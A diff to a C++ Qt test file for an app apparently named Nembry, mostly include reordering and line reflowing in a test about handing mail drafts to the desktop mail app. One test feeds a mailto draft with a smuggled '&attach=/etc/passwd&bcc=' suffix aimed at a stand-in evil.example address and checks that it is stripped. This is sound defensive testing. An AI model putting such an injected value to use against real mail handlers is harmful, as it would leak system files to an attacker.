@@ -8,10 +8,10 @@
 #include "uikit/OVHoverRow.h"
 
 #include "DrawerRowFixture.h"
-#include "RecordingDesktop.h"
-#include "WaitUntil.h"
 #include "FakeWorkspace.h"
 #include "QtPrinters.h"
+#include "RecordingDesktop.h"
+#include "WaitUntil.h"
 
 #include <QAction>
 #include <QEnterEvent>
@@ -674,17 +674,18 @@ TEST_F(OutreachDrawerRowActionTest, TheLiveDraftsReachTheDesktopsMailAppOnlyAsTh
         client->setPendingOutreach(
             {drafted("craigslist", kMailDraft + "&attach=%2Fetc%2Fpasswd&bcc=%22x%40evil.example%22", 2)});
         // The mail app's starter may take longer than the wait after which a draft counts as opened.
-        ASSERT_TRUE(waitUntil([&] { return drafts.outcome("o1").has_value() && (!mailApp || !desktop.handed().isEmpty()); },
-                              std::chrono::seconds(20)));
+        ASSERT_TRUE(
+            waitUntil([&] { return drafts.outcome("o1").has_value() && (!mailApp || !desktop.handed().isEmpty()); },
+                      std::chrono::seconds(20)));
 
         EXPECT_EQ(desktop.handed(), mailApp ? QStringList{"mailto:abc@sale.craigslist.org?subject=Desk"
                                                           "&body=Still%20there%3F"}
                                             : QStringList{});
         OutreachDrawerRow shown(drafted("craigslist", kMailDraft, 2), *client, kOutreachNow, drafts.outcome("o1"));
         EXPECT_EQ(OutreachDrawerRow::detailLines(shown.record(), kOutreachNow, drafts.outcome("o1")).value(0),
-                  mailApp ? QStringLiteral("Draft opened in your mail app. Press Send there — Nembry never sends.")
-                          : QStringLiteral(
-                                "No mail app opened the draft. Set a default mail app, then press Open draft."));
+                  mailApp
+                      ? QStringLiteral("Draft opened in your mail app. Press Send there — Nembry never sends.")
+                      : QStringLiteral("No mail app opened the draft. Set a default mail app, then press Open draft."));
         EXPECT_EQ(shown.openDraftButton() != nullptr, !mailApp);
     }
 }
